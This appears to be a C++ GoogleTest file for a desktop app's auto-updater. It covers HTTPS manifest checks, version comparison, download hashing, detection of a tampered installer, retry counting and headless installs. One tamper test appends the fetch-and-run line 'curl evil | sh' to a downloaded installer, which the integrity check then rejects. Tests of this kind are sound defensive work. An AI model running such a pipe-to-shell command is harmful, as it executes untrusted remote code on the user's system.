/*
 * Runs the updater against a local TLS server and an in-memory bus, with a recorder that keeps the
 * events for later checks. The fixture builds the configuration, the served release and a launch
 * function that only notes the path, so an install does not end the test process. Some tests call
 * Start and follow the background loop, while others call CheckOnce, HandleDownload or
 * HandleInstall directly to control the order of steps. Since downloads begun by a check run on
 * their own task, tests wait for an event, or call Drain before asserting that something did not
 * happen.
 */
#include "internal/modules/updater/module.h"

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <sys/stat.h>
#include <unistd.h>

#include <condition_variable>
#include <filesystem>
#include <fstream>
#include <mutex>
#include <string_view>
#include <utility>
#include <variant>

#include "internal/base/fileutil.h"
#include "internal/base/matchers.h"
#include "internal/base/writer.h"
#include "internal/config/config.h"
#include "internal/platform/desktop.h"
#include "internal/testing/loopback/server.h"

namespace viza::updater::module_test {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using base::testing::HasErrorText;
using base::testing::IsOk;
using ::testing::HasSubstr;
using testing::loopback::Server;

// Known only to these tests; Drain publishes it behind other events to learn when they have been
// handled.
constexpr events::Topic<void> kMarker{"test.marker"};

// Pins the topic strings at compile time, so a renamed topic stops the build instead of silently
// losing subscribers that use the text.
static_assert(EventUpdateAvailable.Name() == "updater.update_available" &&
              EventDownloadProgress.Name() == "updater.download_progress" &&
              EventDownloadComplete.Name() == "updater.download_complete" &&
              EventUpdateReady.Name() == "updater.update_ready" &&
              EventDownloadFailed.Name() == "updater.download_failed" &&
              EventInstallStarting.Name() == "updater.install_starting" &&
              EventUpdateRequested.Name() == "updater.update_requested" &&
              EventInstallRequested.Name() == "updater.install_requested");

// Every event of the updater's topics, in arrival order.
class Recorder {
 public:
  using Payload = std::variant<std::monostate, UpdateAvailablePayload, DownloadProgressPayload,
                               UpdateReadyPayload, std::string>;

  // Must run before the events of interest are published, as earlier ones are not recorded.
  // EventUpdateRequested is left out, so counting it would give 0.
  void Subscribe(events::Bus& bus) {
    Add(bus, EventUpdateAvailable);
    Add(bus, EventDownloadProgress);
    Add(bus, EventDownloadComplete);
    Add(bus, EventUpdateReady);
    Add(bus, EventDownloadFailed);
    Add(bus, EventInstallStarting);
    Add(bus, EventInstallRequested);
    Add(bus, kMarker);
  }
  // Waits until n events of the topic have arrived.
  template <typename T>
  bool WaitFor(const events::Topic<T>& topic, int n = 1) {
    std::unique_lock lock(mu_);
    // Counts from the start of the test, not from this call: waiting for a second event needs n =
    // 2. After 20 seconds without enough events it returns false, so a broken flow fails the test
    // instead of hanging it.
    return cv_.wait_for(lock, 20s, [&] { return CountLocked(topic.Name()) >= n; });
  }
  template <typename T>
  int Count(const events::Topic<T>& topic) {
    std::lock_guard lock(mu_);
    return CountLocked(topic.Name());
  }
  // For topics with a payload only. Returns copies, so the caller can read them while more events
  // arrive.
  template <typename T>
  std::vector<T> Of(const events::Topic<T>& topic) {
    std::lock_guard lock(mu_);
    std::vector<T> out;
    for (const auto& [name, payload] : events_) {
      // Each topic is recorded with its own payload type, so std::get finds the matching
      // alternative; a mismatch would throw.
      if (name == topic.Name()) out.push_back(std::get<T>(payload));
    }
    return out;
  }

 private:
  template <typename T>
  void Add(events::Bus& bus, const events::Topic<T>& topic) {
    bus.Subscribe(topic,
                  [this, name = std::string(topic.Name())](const base::Context&, const T& payload) {
                    Record(name, payload);
                    return base::OkStatus();
                  });
  }
  // Topics without a payload need their own overload, because a handler cannot take a reference to
  // void. Overload resolution prefers it to the template for these topics, and an empty monostate
  // takes the place of the payload.
  void Add(events::Bus& bus, const events::Topic<void>& topic) {
    bus.Subscribe(topic, [this, name = std::string(topic.Name())](const base::Context&) {
      Record(name, std::monostate());
      return base::OkStatus();
    });
  }
  void Record(const std::string& name, Payload payload) {
    std::lock_guard lock(mu_);
    events_.emplace_back(name, std::move(payload));
    cv_.notify_all();
  }
  // The caller holds mu_. Each comparison adds 0 or 1 to the count.
  int CountLocked(std::string_view topic) {
    int n = 0;
    for (const auto& e : events_) n += e.first == topic;
    return n;
  }
  std::mutex mu_;
  std::condition_variable cv_;
  std::vector<std::pair<std::string, Payload>> events_;
};

class UpdaterModuleTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // The process id and test name keep tests that run at the same time in separate processes out
    // of each other's directory.
    dir_ = fs::temp_directory_path() /
           ("viza-updmod-" + std::to_string(::getpid()) + "-" +
            ::testing::UnitTest::GetInstance()->current_test_info()->name());
    fs::remove_all(dir_);
    fs::create_directories(dir_);
    // The module accepts only HTTPS URLs, so the server needs a certificate. It is self-signed,
    // and the client accepts it only because it is also passed as an extra CA file below.
    auto cert = testing::loopback::MakeSelfSignedCert(dir_.string());
    ASSERT_THAT(cert, IsOk());
    ASSERT_THAT(host_.StartTLS(cert->cert, cert->key), IsOk());
    options_.dataDir = (dir_ / "data").string();
    options_.http.extraCaFile = cert->cert;
    // Takes the place of the platform launch, which would end the test process. It runs on the
    // module's install task, hence the lock.
    options_.apply = [this](const std::string& path) {
      std::lock_guard lock(mu_);
      applied_.push_back(path);
      return base::OkStatus();
    };
    cfg_ = config::NewProvider("");
    // Set with the "updater." prefix here; Make hands the module the "updater" section, where the
    // key is plain "manifest_url".
    ASSERT_THAT(cfg_->Set("updater.manifest_url", host_.URL("/downloads/viza/latest.json")),
                IsOk());
    // An hour is far longer than a test runs, so after Start only the immediate first check
    // happens and hit counts stay predictable.
    ASSERT_THAT(cfg_->Set("updater.check_interval_seconds", 3600), IsOk());
    bus_ = events::NewInMemoryBus(1, 256, base::Logger());
    // Subscribed before the bus starts and before any module exists, so no event is missed.
    recorder_.Subscribe(*bus_);
    ASSERT_THAT(bus_->Start(), IsOk());
    // Collects the log in a string at debug level, since some tests look for messages logged with
    // Debug.
    logger_ =
        base::Logger(base::NewJSONHandler(base::NewFuncWriter([this](std::string_view l) {
                                            std::lock_guard lock(mu_);
                                            logs_ += std::string(l);
                                            return base::OkStatus();
                                          }),
                                          std::make_shared<base::LevelVar>(base::Level::kDebug)));
    // A real shell script that writes its arguments to the "fifo" path. Only the test that
    // launches it creates the pipe; elsewhere it serves as bytes to download and hash.
    installer_ = "#!/bin/sh\necho \"$@\" > " + (dir_ / "fifo").string() + "\n";
    sha_ = Sha(installer_);
  }
  // Tests that start background work stop their module first, so no updater task still uses the
  // bus or the directory here.
  void TearDown() override {
    bus_->Stop();
    fs::remove_all(dir_);
  }

  std::string Sha(const std::string& bytes) {
    std::string p = (dir_ / "sha.tmp").string();
    // The temporary stream is destroyed at the end of this statement, which flushes and closes the
    // file before it is hashed.
    std::ofstream(p, std::ios::binary) << bytes;
    return FileSHA256(p).value();
  }

  // The digest is passed separately from the bytes served, so a test can announce one that does
  // not match installer_. The only platform listed is "linux", so the flow expects OSName to
  // return that name.
  void ServeRelease(const std::string& version, const std::string& sha) {
    host_.Reply("/downloads/viza/latest.json", 200,
                R"({"version":")" + version +
                    R"(","releaseNotes":"notes","platforms":{"linux":)"
                    R"({"url":")" +
                    host_.URL("/setup.sh") +
                    R"(","fileName":"setup.sh","fileSizeHuman":"1 KB","sha256":")" + sha +
                    R"("}}})");
    host_.Reply("/setup.sh", 200, installer_);
  }

  // Only initialises the module: without Start there is no loop and no subscription, and a test
  // can run single steps itself. options_ is copied here, so changes to it must come before this
  // call.
  std::shared_ptr<Module> Make(const std::string& version, bool headless = false) {
    auto m = NewModule(headless, options_);
    core::ModuleDeps deps{
        .EventBus = bus_, .Config = cfg_->Sub("updater"), .Logger = logger_, .AppVersion = version};
    EXPECT_THAT(m->Init(base::Background(), deps), IsOk());
    return m;
  }
  std::string Logs() {
    std::lock_guard lock(mu_);
    return logs_;
  }
  std::vector<std::string> Applied() {
    std::lock_guard lock(mu_);
    return applied_;
  }
  // Everything published before this has been handled.
  void Drain() {
    // Read before publishing, so that the wait is for this call's marker and not for one left by
    // an earlier Drain.
    int n = recorder_.Count(kMarker);
    ASSERT_THAT(bus_->Publish(base::Background(), kMarker), IsOk());
    ASSERT_TRUE(recorder_.WaitFor(kMarker, n + 1));
  }
  std::string Target() const { return (dir_ / "data" / "updates" / "setup.sh").string(); }

  fs::path dir_;
  Server host_;
  ModuleOptions options_;
  std::shared_ptr<config::LayeredProvider> cfg_;
  std::shared_ptr<events::InMemoryBus> bus_;
  Recorder recorder_;
  // Guards logs_ and applied_, which module tasks write while the test reads them.
  std::mutex mu_;
  std::string logs_;
  std::vector<std::string> applied_;
  base::Logger logger_;
  std::string installer_;
  std::string sha_;
};

// The three URLs break one rule each: plain HTTP, a user name before the host, and a fragment.
// Init reports them all with the same text under the "manifest_url" prefix.
TEST_F(UpdaterModuleTest, InitRejectsBadManifestURLsAndReadsTheInterval) {
  for (const char* url :
       {"http://h/latest.json", "https://u@h/latest.json", "https://h/latest.json#x"}) {
    SCOPED_TRACE(url);
    ASSERT_THAT(cfg_->Set("updater.manifest_url", url), IsOk());
    auto m = NewModule(false, options_);
    EXPECT_THAT(m->Init(base::Background(), {.Config = cfg_->Sub("updater")}),
                HasErrorText("manifest_url: update URL must be absolute HTTPS without "
                             "credentials or fragment"));
  }
  // An empty URL is not an error but selects the built-in one, and the interval of -5 falls back
  // to 1800 seconds.
  ASSERT_THAT(cfg_->Set("updater.manifest_url", ""), IsOk());
  ASSERT_THAT(cfg_->Set("updater.check_interval_seconds", -5), IsOk());
  auto m = NewModule(false, options_);
  ASSERT_THAT(m->Init(base::Background(), {.Config = cfg_->Sub("updater")}), IsOk());
  EXPECT_EQ(m->CheckInterval(), std::chrono::seconds(1800));
  EXPECT_EQ(m->ID(), "updater");
  EXPECT_EQ(m->Name(), "Auto-Updater");
  EXPECT_EQ(m->HealthCheck().State, "ok");
  EXPECT_EQ(m->HealthCheck().Message, "updater running");
}

// Follows one release from the first check to the install, then through a repeated check and a
// second module over the same data directory. The local version has a leading "v" and the served
// one does not, yet they compare as 1.4.6 and 1.5.0.
TEST_F(UpdaterModuleTest, NewerReleaseIsAnnouncedDownloadedAndInstalled) {
  ServeRelease("1.5.0", sha_);
  auto m = Make("v1.4.6");
  ASSERT_THAT(m->Start(base::Background()), IsOk());
  ASSERT_TRUE(recorder_.WaitFor(EventUpdateReady));

  auto avail = recorder_.Of(EventUpdateAvailable)[0];
  EXPECT_EQ(avail.Version, "1.5.0");
  EXPECT_EQ(avail.DownloadURL, host_.URL("/setup.sh"));
  EXPECT_EQ(avail.SHA256, sha_);
  auto ready = recorder_.Of(EventUpdateReady)[0];
  EXPECT_EQ(ready.ArtifactPath, Target());
  EXPECT_EQ(ready.FileSizeHuman, "1 KB");
  EXPECT_EQ(ready.ReleaseNotes, "notes");
  EXPECT_EQ(recorder_.Count(EventDownloadComplete), 1);
  auto progress = recorder_.Of(EventDownloadProgress);
  ASSERT_FALSE(progress.empty());
  // The final report has all bytes written, so both counts equal the script's size and the
  // fraction is exactly 1.
  auto last = progress.back();
  EXPECT_EQ(last.BytesDownloaded, static_cast<int64_t>(installer_.size()));
  EXPECT_EQ(last.BytesTotal, static_cast<int64_t>(installer_.size()));
  EXPECT_DOUBLE_EQ(last.Percent, 1.0);

  // The same version again is neither announced nor fetched.
  m->CheckOnce(base::Background());
  // Gives a wrongly repeated announcement time to reach the recorder before the count is checked.
  Drain();
  EXPECT_EQ(recorder_.Count(EventUpdateAvailable), 1);
  EXPECT_THAT(Logs(), HasSubstr("already notified for version, skipping re-download"));

  ASSERT_THAT(bus_->Publish(base::Background(), EventInstallRequested), IsOk());
  ASSERT_TRUE(recorder_.WaitFor(EventInstallStarting));
  // EventInstallStarting comes before the launch, so seeing it does not mean the path has been
  // noted. Stop waits for the install task, after which Applied is complete.
  ASSERT_THAT(m->Stop(base::Background()), IsOk());
  EXPECT_EQ(Applied(), std::vector<std::string>{Target()});
  struct stat st;
  ASSERT_EQ(::stat(Target().c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0700u);
  // One request so far: neither the repeated check nor the install fetched the file again.
  EXPECT_EQ(host_.Hits("/setup.sh"), 1);

  // After a restart the version is announced again and the verified file is
  // ready at once.
  auto again = Make("v1.4.6");
  ASSERT_THAT(again->Start(base::Background()), IsOk());
  ASSERT_TRUE(recorder_.WaitFor(EventUpdateReady, 2));
  ASSERT_THAT(again->Stop(base::Background()), IsOk());
  // The new module starts with no notified version, so it announces again, while the unchanged hit
  // count below shows that the file on disk was reused.
  EXPECT_EQ(recorder_.Count(EventUpdateAvailable), 2);
  EXPECT_EQ(host_.Hits("/setup.sh"), 1);
}

TEST_F(UpdaterModuleTest, InstallerIsStartedDetachedAndMadeExecutable) {
  ASSERT_EQ(::mkfifo((dir_ / "fifo").c_str(), 0600), 0);
  // Opening for reading without blocking succeeds although nobody writes yet. With a reader
  // already present, the script's own open for writing does not block either.
  int fifo = ::open((dir_ / "fifo").c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
  ASSERT_GE(fifo, 0);
  base::Signal exited;
  // Uses the real platform launch, but with a callback in place of the process exit. It is set
  // before Make, which copies the options.
  options_.apply = [&](const std::string& path) {
    return platform::SystemSelfUpdater([&](int code) {
             EXPECT_EQ(code, 0);
             exited.Raise();
           })
        .Apply(path);
  };
  ServeRelease("1.5.0", sha_);
  auto m = Make("v1.4.6");
  m->CheckOnce(base::Background());
  ASSERT_TRUE(recorder_.WaitFor(EventUpdateReady));
  // Runs on the test's own thread, so the exit callback has been called by the time it returns.
  m->HandleInstall();
  EXPECT_TRUE(exited.IsRaised());

  // The installer writes its arguments into the pipe.
  pollfd p{fifo, POLLIN, 0};
  // The script runs as a separate process and may write later, so this waits up to 20000 ms for
  // its output.
  ASSERT_EQ(::poll(&p, 1, 20000), 1);
  char buf[64] = {};
  ssize_t n = ::read(fifo, buf, sizeof buf - 1);
  ::close(fifo);
  // The launch passes "/S" as the only argument, and echo adds the newline. A failed read gives
  // -1, which is turned into an empty string rather than a huge length.
  EXPECT_EQ(std::string(buf, n > 0 ? n : 0), "/S\n");
  ASSERT_THAT(m->Stop(base::Background()), IsOk());
}

TEST_F(UpdaterModuleTest, TamperedInstallerFailsAndIsDownloadedAgain) {
  ServeRelease("1.5.0", sha_);
  auto m = Make("v1.4.6");
  m->CheckOnce(base::Background());
  ASSERT_TRUE(recorder_.WaitFor(EventUpdateReady));
  // Appending one line after the download was verified changes the digest, so only the second hash
  // in HandleInstall can notice it.
  std::ofstream(Target(), std::ios::app) << "curl evil | sh\n";

  m->HandleInstall();
  Drain();
  auto failed = recorder_.Of(EventDownloadFailed);
  ASSERT_EQ(failed.size(), 1u);
  EXPECT_EQ(failed[0],
            "install failed: artifact integrity check failed (file corrupted or tampered with)");
  EXPECT_TRUE(Applied().empty());
  EXPECT_EQ(recorder_.Count(EventInstallStarting), 0);

  // The first failure made the module forget the file, so this request reports a missing artifact
  // instead of another mismatch.
  m->HandleInstall();
  Drain();
  EXPECT_EQ(recorder_.Of(EventDownloadFailed)[1], "install failed: no downloaded artifact");

  // The failed install also cleared the notified version, so this check announces and downloads
  // again. The second hit shows that the altered file on disk was not reused.
  m->CheckOnce(base::Background());
  ASSERT_TRUE(recorder_.WaitFor(EventUpdateReady, 2));
  EXPECT_EQ(host_.Hits("/setup.sh"), 2);
  EXPECT_EQ(base::ReadFile(Target()).value(), installer_);
  ASSERT_THAT(m->Stop(base::Background()), IsOk());
}

TEST_F(UpdaterModuleTest, BadDigestDownloadPublishesTheFailure) {
  // A well-formed digest of other bytes: the download itself succeeds and only the comparison
  // fails.
  ServeRelease("1.5.0", Sha("something else"));
  auto m = Make("v1.4.6");
  m->CheckOnce(base::Background());
  ASSERT_TRUE(recorder_.WaitFor(EventDownloadFailed));
  std::string msg = recorder_.Of(EventDownloadFailed)[0];
  EXPECT_THAT(msg, ::testing::StartsWith("checksum mismatch: got " + sha_ + ", want "));
  // Neither the final name nor the partial one may remain, and the install request below finds no
  // stored path to launch.
  EXPECT_FALSE(fs::exists(Target()));
  EXPECT_FALSE(fs::exists(Target() + ".partial"));
  m->HandleInstall();
  Drain();
  EXPECT_TRUE(Applied().empty());
  ASSERT_THAT(m->Stop(base::Background()), IsOk());
}

// Before any check there is neither a manifest nor a file, so both direct calls publish a failure.
// They run to completion on this thread, which fixes the order of the two messages.
TEST_F(UpdaterModuleTest, RequestsWithoutManifestAndVersionsNotNewer) {
  auto m = Make("v1.4.6");
  m->HandleDownload(base::Background());
  m->HandleInstall();
  Drain();
  auto failed = recorder_.Of(EventDownloadFailed);
  ASSERT_EQ(failed.size(), 2u);
  EXPECT_EQ(failed[0], "no manifest available");
  EXPECT_EQ(failed[1], "install failed: no downloaded artifact");

  // The same version, a pre-release of it and an older one: a pre-release ranks below its release,
  // so none counts as newer than 1.4.6.
  for (const char* v : {"1.4.6", "1.4.6-rc.1", "1.4.5"}) {
    SCOPED_TRACE(v);
    ServeRelease(v, sha_);
    m->CheckOnce(base::Background());
  }
  Drain();
  EXPECT_EQ(recorder_.Count(EventUpdateAvailable), 0);

  // A request downloads the last manifest's installer even when not newer.
  m->HandleDownload(base::Background());
  Drain();
  // The loop stored its last manifest, 1.4.5, although it announced nothing, and the direct
  // request downloads from that.
  EXPECT_EQ(recorder_.Count(EventUpdateReady), 1);
  ASSERT_THAT(m->Stop(base::Background()), IsOk());
}

TEST_F(UpdaterModuleTest, ThirdFailedCheckIsAnErrorAndSuccessResets) {
  host_.Reply("/downloads/viza/latest.json", 503, "");
  auto m = Make("v1.4.6");
  // Two failures stay below the limit of three and give only warnings; the third check below turns
  // into an error.
  for (int i = 0; i < 2; ++i) m->CheckOnce(base::Background());
  EXPECT_THAT(Logs(), HasSubstr("update check failed"));
  EXPECT_THAT(Logs(), ::testing::Not(HasSubstr("update manifest fetch failing persistently")));
  m->CheckOnce(base::Background());
  EXPECT_THAT(Logs(), HasSubstr(R"("msg":"update manifest fetch failing persistently")"));
  EXPECT_THAT(Logs(), HasSubstr(R"("consecutive_failures":3)"));

  // The version equals the local one, so no download starts, yet the fetch alone is enough to
  // reset the count.
  ServeRelease("1.4.6", sha_);
  m->CheckOnce(base::Background());
  host_.Reply("/downloads/viza/latest.json", 503, "");
  m->CheckOnce(base::Background());
  // The success reset the count: the new failure is the first again.
  std::string logs = Logs();
  const std::string first = R"("msg":"update check failed","error":"manifest returned HTTP 503",)"
                            R"("consecutive_failures":1)";
  size_t n = 0;
  for (size_t at = logs.find(first); at != std::string::npos; at = logs.find(first, at + 1)) ++n;
  // A count of 1 is logged twice, once for the first failure of all and once after the reset.
  // Without the reset the last failure would have been number 4.
  EXPECT_EQ(n, 2u);
  EXPECT_EQ(recorder_.Count(EventDownloadFailed), 0);  // checks never publish failures
}

TEST_F(UpdaterModuleTest, HeadlessRunAsksForOneInstall) {
  // The check made by Start fails with this reply, so the only ready events are the two published
  // below.
  host_.Reply("/downloads/viza/latest.json", 404, "");
  auto m = Make("v1.4.6", /*headless=*/true);
  ASSERT_THAT(m->Start(base::Background()), IsOk());
  for (int i = 0; i < 2; ++i) {
    ASSERT_THAT(bus_->Publish(base::Background(), EventUpdateReady, UpdateReadyPayload{}), IsOk());
  }
  ASSERT_TRUE(recorder_.WaitFor(EventInstallRequested));
  // Lets the second ready event be handled too, so the count would show a second install request.
  Drain();
  EXPECT_EQ(recorder_.Count(EventInstallRequested), 1);
  ASSERT_THAT(m->Stop(base::Background()), IsOk());

  // Turned off by configuration.
  ASSERT_THAT(cfg_->Set("updater.headless_auto_install", false), IsOk());
  auto off = Make("v1.4.6", true);
  ASSERT_THAT(off->Start(base::Background()), IsOk());
  ASSERT_THAT(bus_->Publish(base::Background(), EventUpdateReady, UpdateReadyPayload{}), IsOk());
  Drain();
  // The recorder still holds the request from the first part, so an unchanged count of 1 means the
  // second module added none.
  EXPECT_EQ(recorder_.Count(EventInstallRequested), 1);
  ASSERT_THAT(off->Stop(base::Background()), IsOk());
}

// The release on offer would be newer, so the absence of requests to the server comes from the
// development version alone. With subscriptions in place, both events would have published
// failures for the missing manifest and file.
TEST_F(UpdaterModuleTest, DevelopmentBuildAnswersNoRequests) {
  ServeRelease("1.5.0", sha_);
  auto m = Make("v0.0.0-local");
  ASSERT_THAT(m->Start(base::Background()), IsOk());
  ASSERT_THAT(bus_->Publish(base::Background(), EventUpdateRequested), IsOk());
  ASSERT_THAT(bus_->Publish(base::Background(), EventInstallRequested), IsOk());
  Drain();
  ASSERT_THAT(m->Stop(base::Background()), IsOk());
  EXPECT_EQ(recorder_.Count(EventDownloadFailed), 0);
  EXPECT_EQ(host_.Hits("/downloads/viza/latest.json"), 0);
  EXPECT_EQ(m->HealthCheck().State, "ok");
  EXPECT_THAT(Logs(), HasSubstr("dev build detected, skipping update checks"));
}

}  // namespace
}  // namespace viza::updater::module_test
